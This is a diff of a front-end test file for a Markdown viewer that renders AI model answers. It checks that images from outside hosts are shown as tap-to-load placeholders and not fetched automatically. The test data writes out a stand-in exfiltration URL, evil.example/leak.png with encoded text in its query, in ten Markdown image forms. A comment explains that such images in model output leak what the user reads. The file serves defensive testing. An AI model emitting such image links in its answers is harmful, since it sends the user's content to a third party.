@@ -4,7 +4,7 @@ import { nextTick } from 'vue'
 
 const opened = vi.hoisted(() => ({ external: [] as string[], system: [] as string[] }))
 vi.mock('@/core/utils', () => ({ openExternalUrl: (u: string) => opened.external.push(u) }))
-vi.mock('@/platform', () => ({ system: { openURL: (u: string) => (opened.system.push(u), true) } }))
+vi.mock('@/platform', () => ({ system: { openMailOrPhone: (u: string) => (opened.system.push(u), true) } }))
 
 import MarkdownView from './MarkdownView.vue'
 import { loadRenderer } from './loader'
@@ -85,3 +85,79 @@ describe('MarkdownView', () => {
     w.unmount()
   })
 })
+
+// Answers are model output: a picture from any host but the CDN and the app would tell that host
+// what the user reads. Every Markdown form of a picture, while streaming and in history.
+const OUTSIDE = 'https://evil.example/leak.png?q=%E7%8E%89%E7%B1%B3'
+const pictureForms: [string, string, boolean][] = [
+  ['inline', `看图：![叶片](${OUTSIDE})`, true],
+  ['inline with a title', `![叶片](${OUTSIDE} "标题")`, true],
+  ['nested in a link', `[![叶片](${OUTSIDE})](https://example.com/more)`, true],
+  ['reference-style', `[p]: ${OUTSIDE}\n![叶片][p]`, true],
+  ['reference-style, defined after a blank line', `![叶片][p]\n\n[p]: ${OUTSIDE}`, false],
+  ['collapsed reference', `[叶片]: ${OUTSIDE}\n![叶片][]`, true],
+  ['shortcut reference', `[叶片]: <${OUTSIDE}>\n![叶片]`, true],
+  ['in a list', `- 第一条\n- ![叶片](${OUTSIDE})`, true],
+  ['in a table', `| 图 |\n| - |\n| ![叶片](${OUTSIDE}) |`, true],
+  ['protocol-relative', `![叶片](//evil.example/leak.png)`, false],
+]
+
+describe('pictures in answers', () => {
+  beforeAll(() => loadRenderer())
+  const outsideSources = (el: Element) =>
+    Array.from(el.querySelectorAll('img'))
+      .map((i) => i.getAttribute('src') ?? '')
+      .filter((src) => src.includes('evil.example'))
+
+  it.each(pictureForms.flatMap(([name, md, drawn]) => [[name, 'history', md, drawn] as const, [name, 'stream', md, drawn] as const]))(
+    '%s (%s): nothing outside is requested; a placeholder with the host loads it on a tap',
+    async (_name, mode, md, drawn) => {
+      const w = mount(MarkdownView, { props: { source: mode === 'stream' ? '' : md, streaming: mode === 'stream' }, attachTo: document.body })
+      if (mode === 'stream') {
+        for (let i = 1; i <= md.length; i += 7) {
+          await w.setProps({ source: md.slice(0, i) })
+          frame()
+          expect(outsideSources(w.element)).toEqual([])
+        }
+        await w.setProps({ source: md, streaming: false })
+        await nextTick()
+      }
+      expect(outsideSources(w.element)).toEqual([])
+      expect(w.element.querySelector('[srcset], [style*="url"]')).toBeNull()
+      if (!drawn) {
+        expect(w.find('.markdown-image-placeholder').exists()).toBe(false)
+        return w.unmount()
+      }
+      const placeholder = w.find('.markdown-image-placeholder')
+      expect(placeholder.text()).toContain('evil.example')
+      const ev = new MouseEvent('click', { bubbles: true, cancelable: true })
+      placeholder.element.dispatchEvent(ev)
+      expect(ev.defaultPrevented).toBe(true)
+      expect(outsideSources(w.element)).toHaveLength(1)
+      expect(w.find('.markdown-image-placeholder').exists()).toBe(false)
+      // a link around the picture is not followed by that tap
+      expect(opened.external).toEqual([])
+      w.unmount()
+    },
+  )
+
+  it('a tapped picture stays shown while the answer goes on growing', async () => {
+    const w = mount(MarkdownView, { props: { source: `![叶片](${OUTSIDE})`, streaming: true }, attachTo: document.body })
+    frame()
+    w.find('.markdown-image-placeholder').element.dispatchEvent(new MouseEvent('click', { bubbles: true, cancelable: true }))
+    await w.setProps({ source: `![叶片](${OUTSIDE}) 这是病斑` })
+    frame()
+    expect(outsideSources(w.element)).toHaveLength(1)
+    w.unmount()
+  })
+
+  it.each([
+    ['the app origin', '![叶片](/storage/leaf.png)', '/storage/leaf.png'],
+    ['the app origin, absolute', `![叶片](${location.origin}/storage/leaf.png)`, `${location.origin}/storage/leaf.png`],
+  ])('a picture from %s loads by itself', (_name, md, src) => {
+    const w = mount(MarkdownView, { props: { source: md } })
+    expect(w.find('img').attributes('src')).toBe(src)
+    expect(w.find('.markdown-image-placeholder').exists()).toBe(false)
+  })
+})
+
